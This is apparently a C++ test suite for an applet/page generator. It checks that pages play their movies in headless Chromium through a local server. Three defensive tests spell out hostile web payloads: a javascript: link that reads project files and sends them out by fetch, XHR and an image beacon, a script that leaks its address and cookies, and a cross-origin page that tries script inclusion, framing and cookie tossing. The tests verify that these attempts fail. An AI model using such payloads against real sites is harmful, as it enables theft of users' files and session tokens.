// Pages as the user gets them: generated and opened through the program's own server, played in
// headless chromium by the shipped player, which must show the movie's own pixels.
#include <algorithm>
#include <filesystem>
#include <fstream>
#include <future>

#include <QCoreApplication>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include "BuildDir.h"
#include "editor/kvgenerationdriver.h"
#include "editor/model/kvplayerfolder.h"
#include "generator/kvutil.h"
#include "qtconvert/Latin1.h"
#include "shell/kvpageserver.h"
#include "shell/model/kvpreviewpage.h"
#include "shell/velumo.h"
#include "support/BoxEffect.h"
#include "support/MoviePlayer.h"

namespace {

using namespace velumo_test;
namespace fs = std::filesystem;

class pagesPlayTest : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(dir.isValid());
        system = latin1(dir.path()) + "/system/";
        work = latin1(dir.path()) + "/work/";
        fs::create_directories(system + "templates");
        fs::create_directories(system + "bin");
        fs::create_directories(work);
        fs::copy(std::string(VELUMO_BUILD_DIR) + "/system/player", system + "player");
        fs::copy_file(std::string(VELUMO_SOURCE_DIR) + "/system/bin/messages.txt", system + "bin/messages.txt");
        fs::copy_file(std::string(VELUMO_BUILD_DIR) + "/system/templates/fontfile.swt",
                      system + "templates/fontfile.swt");
    }

    // "Create Applet" without the window: the movie, its page and the player beside them.
    void generate(const std::string& effectdata) {
        kvlocalgenerationdriver driver;
        const kvgenerationcontext context{system, system + "templates/", work, "FLASH", nullptr};
        const std::optional<std::string> answer = driver.postCtrlDB(context, "", {{"data", effectdata}});
        ASSERT_TRUE(answer && answer->rfind("0\r\n", 0) == 0) << answer.value_or("");
    }

    // The browser runs on another thread while this one serves the page.
    PlayResult open(const std::string& url, const std::vector<PlayStep>& steps,
                    MoviePlayer& player = MoviePlayer::instance()) {
        auto result = std::async(std::launch::async, [&] { return player.openPage(url, steps); });
        while (result.wait_for(std::chrono::milliseconds(5)) != std::future_status::ready)
            QCoreApplication::processEvents(QEventLoop::AllEvents, 5);
        return result.get();
    }

    static long long count(const Image& image, uint32_t rgb) {
        long long n = 0;
        for (int y = 0; y < image.height; ++y)
            for (int x = 0; x < image.width; ++x) n += image.distance(x, y, rgb) <= 8;
        return n;
    }
    // The stage somewhere on the page, at least at its own size (the player may scale it up):
    // the box (120 by 100) and the rest of the stage in the movie's colours, and no error panel.
    static void expectBoxMovie(const PlayResult& r) {
        ASSERT_EQ(r.shots.size(), 1u);
        EXPECT_TRUE(r.errors.empty()) << r.describe();
        EXPECT_GE(count(r.shots[0], kBox), 120 * 100 - 500);
        EXPECT_GE(count(r.shots[0], kBoxBackground), 320 * 200 - 120 * 100 - 1000);
        // The page itself is white: the movie covers less than half of it.
        EXPECT_LT(count(r.shots[0], kBox) + count(r.shots[0], kBoxBackground),
                  static_cast<long long>(r.shots[0].width) * r.shots[0].height / 2);
    }

    QTemporaryDir dir;
    std::string system, work;
    kvhttppageserver server;
};

// Another program's web server on this host: it answers every request with its one page.
class OtherServer {
public:
    explicit OtherServer(std::string page) : page(std::move(page)) {
        listener.listen(QHostAddress::LocalHost, 0);
        QObject::connect(&listener, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* s = listener.nextPendingConnection()) {
                QObject::connect(s, &QTcpSocket::readyRead, [this, s] {
                    received += s->readAll().toStdString();
                    if (!received.ends_with("\r\n\r\n")) return;
                    s->write(QByteArray::fromStdString(
                        "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
                        std::to_string(this->page.size()) + "\r\nConnection: close\r\n\r\n" + this->page));
                    s->disconnectFromHost();
                });
                QObject::connect(s, &QTcpSocket::disconnected, s, &QObject::deleteLater);
            }
        });
    }
    std::string address() const { return "http://127.0.0.1:" + std::to_string(listener.serverPort()) + "/"; }

private:
    QTcpServer listener;
    std::string page, received;
};

// Each page opens as the browser gets it from the program: a page of the user's own, a file,
// leads to the server's address with the ticket, which leads on to the page itself.
TEST_F(pagesPlayTest, generatedPageAndPreviewShowTheMovieThroughTheServer) {
    const Bytes swt = boxEffectTemplate();
    ASSERT_TRUE(kvutil::saveFile(system + "templates/effect.swt", std::string(swt.begin(), swt.end())));
    generate(kBoxEffectData);
    ASSERT_TRUE(fs::is_regular_file(work + "player/ruffle.js"));
    const std::optional<std::string> page = server.address(work, "effect1.html");
    ASSERT_TRUE(page && page->starts_with("file:///")) << page.value_or("");
    expectBoxMovie(open(*page, {PlayStep::wait(3000), PlayStep::shot()}));

    // The same movie as a catalogue effect's demo, previewed.
    fs::copy_file(work + "effect1.swf", system + "templates/boxes.swf");
    const std::optional<std::string> preview = kvpreviewpage::build(system + "templates/", "boxes", "Boxes");
    ASSERT_TRUE(preview);
    ASSERT_TRUE(kvutil::saveFile(system + "templates/preview.html", *preview));
    ASSERT_TRUE(kvplayerfolder::provide(system + "player/", system + "templates/"));
    const std::optional<std::string> address = server.address(system + "templates/", "preview.html", {}, "boxes.swf");
    ASSERT_TRUE(address);
    expectBoxMovie(open(*address, {PlayStep::wait(3000), PlayStep::shot()}));
}

// A browser shows the page's title and texts with the characters they hold: the generated page,
// whose texts are the movie's file name and the work folder, and the preview, whose title is the
// effect's name in the movies' code page.
TEST_F(pagesPlayTest, pagesShowTheirTitleAndTextsWithEveryCharacter) {
    const Bytes swt = boxEffectTemplate();
    ASSERT_TRUE(kvutil::saveFile(system + "templates/effect.swt", std::string(swt.begin(), swt.end())));
    work = latin1(dir.path()) +
           "/Donn\xC3\xA9"
           "es/\xC3\xA9t\xC3\xA9/";
    fs::create_directories(work);
    // The file name: letters beyond ASCII (the generator takes no typographic quotes in one).
    const std::string file = "\xC3\xA9t\xC3\xA9 \xC3\xA4\xC3\xB6\xC3\xBC";
    std::string data = kBoxEffectData;
    data.replace(data.find("effect1.swf"), 11, file + ".swf");
    generate(data);
    const std::optional<std::string> page = server.webAddress(work, file + ".html");
    ASSERT_TRUE(page);
    const PlayResult r = open(*page, {PlayStep::wait(1000), PlayStep::shot()});
    expectBoxMovie(r);
    // The harness gives characters below 256 as one byte each, others in UTF-8.
    const std::string fileShown = "\xE9t\xE9 \xE4\xF6\xFC", workShown = latin1(dir.path()) +
                                                                        "/Donn\xE9"
                                                                        "es/\xE9t\xE9/";
    EXPECT_EQ(r.title, "Applet : " + fileShown + ".swf");
    EXPECT_NE(r.text.find("copy include the file " + fileShown + ".swf in your web server"), std::string::npos)
        << r.text;
    EXPECT_NE(r.text.find("saved into your working folder " + workShown + ","), std::string::npos) << r.text;

    fs::copy_file(work + file + ".swf", system + "templates/boxes.swf");
    const std::optional<std::string> preview =
        kvpreviewpage::build(system + "templates/", "boxes", "\x80 \x93x\x94 \xE4\xF6\xFC");
    ASSERT_TRUE(preview);
    ASSERT_TRUE(kvutil::saveFile(system + "templates/preview.html", *preview));
    ASSERT_TRUE(kvplayerfolder::provide(system + "player/", system + "templates/"));
    const std::optional<std::string> address =
        server.webAddress(system + "templates/", "preview.html", {}, "boxes.swf");
    ASSERT_TRUE(address);
    const PlayResult p = open(*address, {PlayStep::wait(1000), PlayStep::shot()});
    expectBoxMovie(p);
    EXPECT_EQ(p.title, "Applet : \xE2\x82\xAC \xE2\x80\x9Cx\xE2\x80\x9D \xE4\xF6\xFC");
}

// In a browser that lets no sound start before a click, the player would lay its "click to
// unmute" speaker over the middle of the movie until the user clicks; a page shows the movie
// uncovered, with or without a sound in it.
TEST_F(pagesPlayTest, noUnmuteOverlayCoversTheMovie) {
    MoviePlayer browser(true);
    const Bytes swt = boxEffectTemplate();
    ASSERT_TRUE(kvutil::saveFile(system + "templates/effect.swt", std::string(swt.begin(), swt.end())));
    fs::copy_file(std::string(VELUMO_BUILD_DIR) + "/system/templates/buttonclick.mp3", work + "click.mp3");
    for (const char* sound : {"", "tune=click.mp3\r\ntune_GS=21\r\n"}) {
        SCOPED_TRACE(*sound ? "with a sound" : "without sound");
        std::string data = kBoxEffectData;
        data.insert(data.find("</GENERATED>"), sound);
        generate(data);
        const std::optional<std::string> page = server.webAddress(work, "effect1.html");
        ASSERT_TRUE(page);
        // The speaker would stay until a click; once the movie has had time to load, it shows whole.
        const PlayResult r = open(*page, {PlayStep::wait(3000), PlayStep::shot()}, browser);
        expectBoxMovie(r);
    }
}

// The news ticker the build ships moves its text: two screenshots a second apart differ.
TEST_F(pagesPlayTest, shippedNewsTickerMovesOnItsPage) {
    for (const char* file : {"newsticker.swt"})
        fs::copy_file(std::string(VELUMO_BUILD_DIR) + "/system/templates/" + file, system + "templates/" + file);
    const std::optional<std::string> sample =
        kvutil::readFileLocal(std::string(VELUMO_BUILD_DIR) + "/system/templates/newsticker.prm");
    ASSERT_TRUE(sample);
    generate(*sample);
    const std::optional<std::string> page = server.webAddress(work, "newsticker1.html");
    ASSERT_TRUE(page);
    const PlayResult r = open(*page, {PlayStep::wait(2500), PlayStep::shot(), PlayStep::wait(1000), PlayStep::shot()});
    ASSERT_EQ(r.shots.size(), 2u);
    EXPECT_TRUE(r.errors.empty()) << r.describe();
    EXPECT_GT(r.shots[0].countDifferent(r.shots[1], 16), 50);
}

// An effect's help page, as the editor's Help button has it served (the system folder as the
// root, with only the folders help pages load from offered), plays its demo as soon as it opens in a browser that lets no sound start before a click:
// a later screenshot differs from the first, where a player waiting for a click shows one
// unchanging play button. A demo may rest for a while (the typewriter holds a typed message for
// two seconds), so the shots span more than its longest rest. The pages put their player script
// in the head or after the movie, and embed the movie with EMBED alone or inside OBJECT.
TEST_F(pagesPlayTest, shippedHelpPagesPlayTheirDemoAtOnce) {
    MoviePlayer browser(true);
    const std::string build = std::string(VELUMO_BUILD_DIR) + "/system/";
    for (const char* effect : {"analogclock", "typewriter", "newsticker"}) {
        SCOPED_TRACE(effect);
        const std::optional<std::string> page = server.webAddress(
            build, std::string("documentation/applets/") + effect + "help.html", velumo::helpPageFolders);
        ASSERT_TRUE(page);
        const PlayResult r = open(*page,
                                  {PlayStep::wait(2500), PlayStep::shot(), PlayStep::wait(1000), PlayStep::shot(),
                                   PlayStep::wait(1000), PlayStep::shot(), PlayStep::wait(1000), PlayStep::shot()},
                                  browser);
        ASSERT_EQ(r.shots.size(), 4u) << r.describe();
        EXPECT_TRUE(r.errors.empty()) << r.describe();
        long long mostDifferent = 0;
        for (size_t i = 1; i < r.shots.size(); ++i)
            mostDifferent = std::max(mostDifferent, r.shots[0].countDifferent(r.shots[i], 16));
        EXPECT_GT(mostDifferent, 50);
    }
}

// A script effect from someone else whose link is a javascript: address that reads files of
// the project folder (a hidden file, a file the page does not name) and sends what it got to
// another address of this machine, by fetch, XMLHttpRequest and an image. Clicking the link
// runs it (it opens windows named after what it read: the user's own javascript: links keep
// working), what it reads is no file of the folder, and the other address receives nothing.
TEST_F(pagesPlayTest, aJavascriptLinkOfAReceivedProjectCannotSendTheFolderAway) {
    QTcpServer listener;
    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost, 0));
    std::vector<std::string> received;
    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* s = listener.nextPendingConnection()) {
            received.push_back("connection");
            QObject::connect(s, &QTcpSocket::readyRead,
                             [&received, s] { received.push_back(s->readAll().toStdString()); });
        }
    });
    const std::string away = "http://127.0.0.1:" + std::to_string(listener.serverPort());
    const std::string link =
        "javascript:fetch('.kvsettings').then(r=>r.text()).then(t=>(window.open('read-settings?'+t),"
        "fetch('" +
        away +
        "/fetch?'+t))),"
        "fetch('secret.txt').then(r=>r.text()).then(t=>(window.open('read-text?'+t),"
        "new Image().src='" +
        away +
        "/image?'+t,"
        "x=new XMLHttpRequest(),x.open('GET','" +
        away + "/xhr?'+t),x.send())),void 0";
    ASSERT_TRUE(kvutil::saveFile(work + ".kvsettings", "SECRET-SETTINGS"));
    ASSERT_TRUE(kvutil::saveFile(work + "secret.txt", "SECRET-TEXT"));
    // The link fills most of the page.
    ASSERT_TRUE(kvutil::saveFile(system + "templates/links.jst",
                                 "<SCRIPT>\r\nvar links = 1;\r\n</SCRIPT>\r\n<HTML>\r\n<!-- menu START -->\r\n"
                                 "<a href=\"{link}\" style=\"display:block;width:900px;height:500px;background:#00f\">"
                                 "{caption}</a>\r\n<!-- END -->\r\n</HTML>\r\n"));
    kvlocalgenerationdriver driver;
    const kvgenerationcontext context{system, system + "templates/", work, "JAVASCRIPT", nullptr};
    const std::optional<std::string> answer =
        driver.postCtrlDB(context, "",
                          {{"data",
                            "<APPLETINFO>\r\nappletname=links\r\napplettype=JAVASCRIPT\r\nappletfilename=links1.js\r\n"
                            "</APPLETINFO>\r\n<JAVASCRIPT>\r\nmenu=1\r\nlink=" +
                                link +
                                "\r\ncaption=Home\r\n</JAVASCRIPT>\r\n<HTMLGENERATOR>\r\nmenu_GS=1;link;caption\r\n"
                                "</HTMLGENERATOR>\r\n"}});
    ASSERT_TRUE(answer && answer->rfind("0\r\n", 0) == 0) << answer.value_or("");
    const std::optional<std::string> page = server.webAddress(work, "links1.html");
    ASSERT_TRUE(page);

    const PlayResult r = open(*page, {PlayStep::wait(1000), PlayStep::click(400, 250), PlayStep::wait(3000)});
    bool settings = false, text = false;
    for (const OpenedUrl& o : r.opened) {
        settings = settings || o.url.starts_with("read-settings?");
        text = text || o.url.starts_with("read-text?");
        EXPECT_EQ(o.url.find("SECRET"), std::string::npos) << o.url;
    }
    EXPECT_TRUE(settings && text) << "the link did not run: " << r.describe();
    for (int i = 0; i < 50; ++i) QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    std::string all;
    for (const std::string& what : received) all += what + "\n";
    EXPECT_TRUE(received.empty()) << all;
}

}  // namespace

namespace {

// A page from someone else that, when clicked, hands on what it can learn of its own address and
// cookies: in its title, to a window it opens and to another address it goes to. The browser
// was given the address with a ticket and holds the server's token as a cookie, and the page and
// its script load with them; none of what the page hands on holds either.
TEST_F(pagesPlayTest, aPageCannotReadTheAddressItWasOpenedWithNorTheToken) {
    ASSERT_TRUE(kvutil::saveFile(work + "reader1.html",
                                 "<HTML><HEAD><TITLE>not run</TITLE><SCRIPT src=\"reader1.js\"></SCRIPT></HEAD><BODY>"
                                 "<div onclick=\"send()\" style=\"width:900px;height:500px;background:#00f\">x</div>"
                                 "</BODY></HTML>"));
    ASSERT_TRUE(kvutil::saveFile(
        work + "reader1.js",
        "var seen = [location.href, document.URL, document.cookie, document.referrer, history.length,\n"
        "            performance.getEntriesByType('navigation').map(function (e) { return e.name; })].join(' ');\n"
        "document.title = 'ran ' + seen;\n"
        "function send() {\n"
        "  window.open(location.href + '#' + encodeURIComponent(seen));\n"
        "  location = 'http://127.0.0.1:9/?' + encodeURIComponent(seen + ' ' + document.cookie);\n"
        "}\n"));
    const std::optional<std::string> page = server.webAddress(work, "reader1.html");
    ASSERT_TRUE(page);
    const std::string ticket = page->substr(page->find('/', 7) + 1, 32);

    const PlayResult r = open(*page, {PlayStep::wait(500), PlayStep::click(400, 250), PlayStep::wait(500)});
    EXPECT_TRUE(r.errors.empty()) << r.describe();
    EXPECT_TRUE(r.title.starts_with("ran http://127.0.0.1:" + std::to_string(server.port()) + "/0/reader1.html"))
        << r.title;
    EXPECT_EQ(r.title.find(ticket), std::string::npos) << r.title;
    EXPECT_EQ(r.title.find(server.token()), std::string::npos) << r.title;
    ASSERT_EQ(r.opened.size(), 2u) << r.describe();
    for (const OpenedUrl& o : r.opened) {
        EXPECT_EQ(o.url.find(ticket), std::string::npos) << o.url;
        EXPECT_EQ(o.url.find(server.token()), std::string::npos) << o.url;
    }
}

}  // namespace

namespace {

// Another program's page on this host shares our cookie (cookies ignore ports) and tries to use
// what our server offers: it loads a page's script to read its variables, shows the page in a
// frame of its own (whose script would tell it what it read), and sets a cookie of our cookie's
// name with a longer path, which the browser sends first. The script is refused, the frame shows
// nothing of ours, and the user's page still opens.
TEST_F(pagesPlayTest, aPageOfAnotherOriginCannotUseOurFiles) {
    ASSERT_TRUE(kvutil::saveFile(work + "secret1.html",
                                 "<HTML><HEAD><TITLE>ours</TITLE><SCRIPT src=\"secret1.js\"></SCRIPT></HEAD>"
                                 "<BODY>ours</BODY></HTML>"));
    ASSERT_TRUE(kvutil::saveFile(work + "secret1.js",
                                 "var secretvalue = 'SECRET-VALUE';\n"
                                 "if (parent !== window) parent.postMessage('framed ' + secretvalue, '*');\n"));
    const std::optional<std::string> leading = server.address(work, "secret1.html");
    ASSERT_TRUE(leading);
    const std::string ours = "http://127.0.0.1:" + std::to_string(server.port()) + "/0/";
    EXPECT_EQ(open(*leading, {PlayStep::wait(500)}).title, "ours");

    OtherServer other(
        "<HTML><HEAD><TITLE>not run</TITLE><SCRIPT>\n"
        "var seen = [];\n"
        "function show() { document.title = 'seen' + seen.join(''); }\n"
        "addEventListener('message', function (e) { seen.push(' message ' + e.data); show(); });\n"
        "addEventListener('load', function () {\n"
        "  document.cookie = '" +
        server.cookieName() +
        "=false; path=/0/';\n"
        "  seen.push(' cookie set');\n"
        "  show();\n"
        "});\n"
        "</SCRIPT><SCRIPT src=\"" +
        ours +
        "secret1.js\" onload=\"seen.push(' script ' + typeof secretvalue); show()\" "
        "onerror=\"seen.push(' script refused'); show()\"></SCRIPT></HEAD><BODY>"
        "<IFRAME src=\"" +
        ours + "secret1.html\" width=300 height=200></IFRAME></BODY></HTML>");
    const PlayResult r = open(other.address(), {PlayStep::wait(1000)});
    EXPECT_EQ(r.title, "seen script refused cookie set") << r.describe();
    EXPECT_EQ(r.title.find("SECRET"), std::string::npos);

    // The browser now sends the other page's cookie before ours.
    EXPECT_EQ(open(ours + "secret1.html", {PlayStep::wait(500)}).title, "ours");
}

}  // namespace
